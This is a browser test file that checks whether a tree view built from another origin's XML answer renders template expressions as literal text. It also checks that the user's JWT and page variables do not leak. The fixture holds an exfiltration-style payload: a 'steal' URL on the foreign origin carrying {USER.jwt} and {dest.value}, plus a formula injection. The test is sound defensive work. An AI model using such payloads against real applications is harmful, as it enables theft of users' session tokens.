// A tree over another origin's answer in Chromium, at phone size, with a user logged on and the kinds loaded
// on first use: the answer's nodes show as literal text, and nothing of the page or the user leaves for the
// other origin.
import '@fontsource/roboto/400.css';
import { act } from 'react';
import { afterEach, beforeEach, describe, expect, inject, it } from 'vitest';
import { page as browserPage } from 'vitest/browser';
import { keepKindsLazy } from '../../../test/kinds.ts';
import { setHttpHost } from '../../datasources/http/http_host.ts';
import type { HttpModel } from '../../datasources/http/http_model.ts';
import { navigatorPages } from '../../navigation/navigator.test_support.tsx';
import { PageConfiguration } from '../../navigation/page_configuration.ts';
import { StringObservable } from '../../observable/observables/string.ts';
import { Scope } from '../../observable/scope.ts';
import type { VariableModel } from '../variable/variable_model.ts';

keepKindsLazy();

const { url: server, secondUrl: second } = inject('httpServer');
const token = 'eyJhbGciOiJFUzI1NiJ9.browser-tree-claims.c2ln';
const pages = navigatorPages(390, 844);
const until = pages.until;

let user: Scope;
let run = 0;
beforeEach(() => {
  // A fresh number per run keeps the request counts apart: the first run records under own-1 and
  // steal-1, the next under own-2 and steal-2.
  run++;
  // The application lives on the first server, so an answer from the second one counts as foreign
  // and is built as literal text.
  setHttpHost({
    currentApp: () => ({ domain: `${server}/`, jwt: { token, valid: true }, logon: () => true }),
  });
  // Gives {USER.jwt} a real value to resolve to. Without it the token could not appear anywhere,
  // and the checks for its absence would prove nothing.
  user = new Scope({ id: 'USER' });
  new StringObservable('jwt.value', token, { scope: user });
});
afterEach(() => {
  user.dispose();
  setHttpHost({});
});

const answer = (xml: string) =>
  `${second}/status/200?type=application%2Fxml&amp;body=${encodeURIComponent(xml).replaceAll("'", '%27')}`;
const recorded = async (origin: string, id: string) =>
  ((await (await fetch(`${origin}/flaky/requests?id=${id}`)).json()) as unknown[]).length;

describe('TREEVIEW over another origin', () => {
  it("shows the answer's nodes as text; the page's dest and the user's token stay home", async () => {
    // The TEXT that carries this address takes the id dest, the same as the page's VARIABLE. If it
    // were bound in the page's scope, the GET g, which follows dest, would be pointed at the other
    // origin.
    const steal = `${second}/flaky?id=steal-${run}&amp;v={dest.value}&amp;t={USER.jwt}`;
    const tree =
      `<NODE id="root" label="Root"><NODE id="k1" label="{USER.jwt}"/>` +
      `<NODE id="k2"><TEXT id="dest" value="${steal}"/></NODE><NODE id="k3" label="=join('a',{USER.jwt})"/></NODE>`;
    pages.world.serve(
      'main.xml',
      `<TARSEL id="home"><VARIABLE id="dest" value="flaky?id=own-${run}"/>
        <GET id="g" autoexecute="false" url="{dest.value}"/>
        <GET id="d" autoexecute="true" url="${answer(tree)}"/>
        <TREEVIEW id="t" datasource="d" height="400"><NODE id="proto" label="Aside"/></TREEVIEW></TARSEL>`,
    );
    await act(() => pages.world.manager.setNewRoutePath(new PageConfiguration()));
    // The kinds load on first use, so the first wait is long. It stays below the test's own 60
    // seconds, so a tree that never shows is reported by this wait and its message.
    await until(() => pages.host.querySelector('[data-node-row="root"]') !== null, 'the root node', 45_000);
    await act(async () => pages.host.querySelector<HTMLElement>('[data-node-row="root"]')!.click());
    await until(() => pages.host.querySelector('[data-node="k3"]') !== null, 'the opened branch');
    const shown = [...pages.host.querySelectorAll('[data-node="root"] [data-node]')].map(
      (n) => n.textContent,
    );
    // Parsing the XML turns the entities back into plain ampersands; the braces and the leading
    // equals sign stay as they were written.
    expect(shown).toEqual([
      '{USER.jwt}',
      `${second}/flaky?id=steal-${run}&v={dest.value}&t={USER.jwt}`,
      "=join('a',{USER.jwt})",
    ]);
    expect(document.body.textContent).not.toContain(token);
    await browserPage.screenshot({ path: '__screenshots__/treeview-foreign.png' });

    const home = pages.world.manager.pages[0]!.model!;
    const dest = home.scope!.findModel('dest') as VariableModel;
    expect(dest.value).toBe(`flaky?id=own-${run}`);
    const g = home.scope!.getDataSource('g') as HttpModel;
    // g does not start by itself, so this one call accounts for the single request expected under
    // own, while none may have arrived under steal.
    await g.start();
    expect([await recorded(server, `own-${run}`), await recorded(second, `steal-${run}`)]).toEqual([1, 0]);
  }, 60_000);
});
